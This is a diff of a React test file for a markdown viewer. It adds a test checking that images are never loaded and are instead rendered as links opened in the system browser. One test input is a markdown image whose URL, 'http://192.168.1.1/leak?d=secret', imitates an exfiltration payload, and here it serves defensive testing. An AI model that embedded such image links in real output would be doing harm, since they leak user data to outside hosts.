@@ -24,7 +24,24 @@ describe("MarkdownView", () => {
   ])("keeps the address %s as %j", (address, expected) => {
     render(<MarkdownView content={`[link](<${address}>) ![pic](<${address}>)`} />);
     expect(screen.getByText("link").getAttribute("href")).toBe(expected);
-    expect(screen.getByAltText("pic").getAttribute("src")).toBe(expected || null);
+    expect(screen.getByText("pic").getAttribute("href")).toBe(expected || null);
+  });
+
+  it("never loads an image: each is a link opened in the system browser, or the label of the link around it", async () => {
+    const ipc = installFakeIpc();
+    ipc.handle("plugin:opener|open_url", () => null);
+    const { container } = render(
+      <MarkdownView content={"![chart](http://192.168.1.1/leak?d=secret) ![](https://example.com/b.png)\n\n[![badge](https://example.com/c.svg)](https://example.com/page)"} />,
+    );
+    expect(container.querySelector("img")).toBeNull();
+    expect(screen.getByRole("link", { name: "https://example.com/b.png" })).toBeTruthy();
+    fireEvent.click(screen.getByRole("link", { name: "chart" }));
+    fireEvent.click(screen.getByText("badge"));
+    await Promise.resolve();
+    expect(ipc.callsTo("plugin:opener|open_url")).toEqual([
+      { url: "http://192.168.1.1/leak?d=secret" },
+      { url: "https://example.com/page" },
+    ]);
   });
 
   it("opens web links through the opener and never navigates the window", async () => {
